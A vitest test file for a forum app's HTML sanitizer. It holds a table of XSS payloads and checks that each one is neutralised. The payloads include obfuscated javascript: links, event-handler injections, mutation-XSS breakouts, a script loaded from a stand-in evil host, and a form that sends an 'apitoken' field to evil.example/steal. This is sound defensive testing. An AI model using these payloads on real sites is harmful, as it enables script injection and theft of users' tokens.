// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { format } from './format'
import { resolvedHtml, sanitizeHtml } from './safeHtml'

const SITE = 'https://forum.example/'

/**
 * Written out here rather than taken from `FORBID_TAGS`, so a tag dropped from the sanitizer's
 * list still shows up in these tests.
 */
const RUNNABLE_TAGS = 'script, style, link, meta, base, iframe, frame, frameset, object, embed, applet, form, input, button, select, textarea, svg, math, template, noscript, audio, video'
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'background', 'poster', 'data', 'lowsrc', 'dynsrc', 'srcset']

/** What in the shown HTML could run, load a page or reach outside the view: empty when nothing. */
function whatCanRun(html: string): string[] {
  // A document parsed this way is inert, so the raw rows run nothing while they are checked. The
  // parser puts leading `script`, `style`, `meta`, `link` and `base` elements into the head, which
  // is why the searches start at `documentElement` and not at the body.
  const doc = new DOMParser().parseFromString(html, 'text/html')
  const found: string[] = []
  for (const el of doc.documentElement.querySelectorAll(RUNNABLE_TAGS)) found.push(`<${el.localName}>`)
  for (const el of [doc.body, ...doc.documentElement.querySelectorAll('*')]) {
    for (const attr of [...el.attributes]) {
      const name = attr.name.toLowerCase()
      // A prefix test needs no list of events, so `ontoggle` is caught as well as `onerror`.
      if (name.startsWith('on')) found.push(`${el.localName}[${name}]`)
      // These run nothing by themselves, but could pick up the app's styles, shadow names the page
      // looks up or open another window, so the sanitizer has to drop them too.
      if (['id', 'class', 'target', 'name'].includes(name)) found.push(`${el.localName}[${name}]`)
      if (ADDRESS_ATTRIBUTES.includes(name)) {
        // The way a browser reads the address: control characters and spaces inside a scheme do not count.
        // eslint-disable-next-line no-control-regex -- the control characters are the point
        const address = attr.value.replace(/[\u0000-\u0020\u007f]/g, '').toLowerCase()
        // A relative address such as `data/attachment/a.png` has no colon after its first
        // characters, so the scheme is undefined and it passes. `jav&#x09;ascript:alert(1)`
        // arrives with a tab, loses it above and yields `javascript`.
        const scheme = /^([a-z][a-z0-9+.-]*):/.exec(address)?.[1]
        // `data:` passes only for an image type on an `img`; the same scheme on a link is
        // reported. A `srcset` is read as one address, so `javascript:alert(1) 1x` is judged by
        // the scheme it starts with.
        if (scheme && !['http', 'https', 'mailto', 'tel'].includes(scheme) && !(scheme === 'data' && el.localName === 'img' && address.startsWith('data:image/'))) {
          found.push(`${el.localName}[${name}=${attr.value}]`)
        }
      }
      // The pattern matches anywhere in the text, so `max-width` counts as `width`, while `color:
      // red` alone passes.
      if (name === 'style' && /position|url\(|expression|behavior|binding|@import|width|height|margin|z-index|transform/i.test(attr.value)) {
        found.push(`${el.localName}[style=${attr.value}]`)
      }
    }
  }
  return found
}

/**
 * Each row is a name, which titles its test, and the markup. Both tests below read this table, so
 * a new row must also be something `whatCanRun` reports in its raw form, unless the second test
 * exempts it.
 */
const HOSTILE: Array<[string, string]> = [
  ['script tag', '<p>hi</p><script>window.pwned = 1</script>'],
  ['script with source', '<script src="https://evil.example/x.js"></script>'],
  ['picture error handler', '<img src="x" onerror="window.pwned = 1">'],
  ['handler in upper case', '<IMG SRC=x OnErRoR=alert(1)>'],
  ['handler after a slash', '<img/src="x"/onerror=alert(1)>'],
  ['body onload', '<body onload="alert(1)">text</body>'],
  ['javascript link', '<a href="javascript:window.pwned=1">tap</a>'],
  ['javascript link with entities', '<a href="jav&#x09;ascript:alert(1)">tap</a>'],
  ['javascript link with spaces', '<a href=" &#14;  javascript:alert(1)">tap</a>'],
  ['javascript link, encoded', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">tap</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
  ['frame', '<iframe src="https://evil.example/"></iframe>'],
  ['frame with its own document', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="x.swf">'],
  ['form that posts elsewhere', '<form action="https://evil.example/steal"><input name="apitoken"><button formaction="javascript:alert(1)">go</button></form>'],
  ['svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['svg with a script link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['style sheet', '<style>body { display: none }</style><p>x</p>'],
  ['style that covers the screen', '<div style="position: fixed; inset: 0; z-index: 99999; background: red">cover</div>'],
  ['style with a picture', '<p style="background-image: url(javascript:alert(1)); color: red">x</p>'],
  ['app class names', '<div class="ion-page app-popup" id="app">x</div>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base address', '<base href="https://evil.example/"><a href="x">x</a>'],
  ['link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['event on a table cell', '<table><tr><td onmouseover="alert(1)">x</td></tr></table>'],
  ['details toggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  ['mutation through a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['comment breakout', '<!--><img src=x onerror=alert(1)>-->'],
  ['template', '<template><img src=x onerror=alert(1)></template>'],
  ['opening in another window', '<a href="https://evil.example/" target="_blank">x</a>'],
  ['picture set', '<img srcset="javascript:alert(1) 1x">'],
  ['video poster', '<video poster="javascript:alert(1)"><source src="x"></video>'],
]

describe('the forum HTML, formatted and shown', () => {
  it.each(HOSTILE)('%s: nothing can run', (_name, html) => {
    // `format` already sanitises and resolves addresses; the second pass parses its serialized
    // text again, since markup can change meaning between serializing and parsing.
    const shown = sanitizeHtml(format(html, SITE))
    expect(whatCanRun(shown)).toEqual([])
    // The view sanitises even what never went through the formatter.
    expect(whatCanRun(sanitizeHtml(html))).toEqual([])
  })

  it('the checker itself sees each fault in the raw corpus', () => {
    // Without this, an empty result above could come from a checker that sees nothing. The pattern
    // reads the markup, not the row's name, and excuses rows holding one of those words.
    const unseen = HOSTILE.filter(([, html]) => whatCanRun(html).length === 0 && !/noscript|comment|template/.test(html))
    expect(unseen.map(([name]) => name)).toEqual([])
  })

  it('keeps pictures, tables, links and text colour, with the forum\'s relative addresses made absolute', () => {
    const html = '<p style="color: rgb(255, 0, 0); position: absolute">红字</p>'
      + '<img src="data/attachment/forum/a.png" width="200">'
      + '<table><tr><th>格式</th><td><a href="forum.php?mod=viewthread&amp;tid=3">看帖</a></td></tr></table>'
      + '<a href="https://other.example/x">外链</a><a href="/static/b.png">根路径</a>'
    // The base has a folder to tell two cases apart: `data/...` lands under `bbs/`, while
    // `/static/b.png` starts at the host and skips it.
    const doc = new DOMParser().parseFromString(format(html, `${SITE}bbs/`), 'text/html')
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('color: rgb(255, 0, 0)')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://forum.example/bbs/data/attachment/forum/a.png')
    expect(doc.querySelector('img')?.getAttribute('width')).toBe('200')
    expect(doc.querySelector('td')?.textContent).toBe('看帖')
    // `getAttribute` gives the text as written; the `href` property would return a resolved
    // address even where a relative one was left.
    expect([...doc.querySelectorAll('a')].map(a => a.getAttribute('href'))).toEqual([
      'https://forum.example/bbs/forum.php?mod=viewthread&tid=3',
      'https://other.example/x',
      'https://forum.example/static/b.png',
    ])
  })

  it.each([
    ['a document\'s picture', '<img src="data/attachment/portal/guide.png">', 'src', `${SITE}data/attachment/portal/guide.png`],
    ['one up a folder', '<img src="./data/a.png">', 'src', `${SITE}data/a.png`],
    ['an absolute one, kept', '<img src="https://cdn.example/a.png">', 'src', 'https://cdn.example/a.png'],
  ])('the rich-text view resolves %s against the forum, unformatted HTML too', (_name, html, attribute, address) => {
    const doc = new DOMParser().parseFromString(resolvedHtml(html, SITE), 'text/html')
    expect(doc.querySelector(`[${attribute}]`)?.getAttribute(attribute)).toBe(address)
  })

  // Missing and empty input return early as an empty string. The mixed text gains no wrapper
  // element, since the result is the body's inner HTML.
  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    ['纯文本 <b>加粗</b>', '纯文本 <b>加粗</b>'],
  ])('%j formats to %j', (input, output) => {
    expect(format(input, SITE)).toBe(output)
  })
})
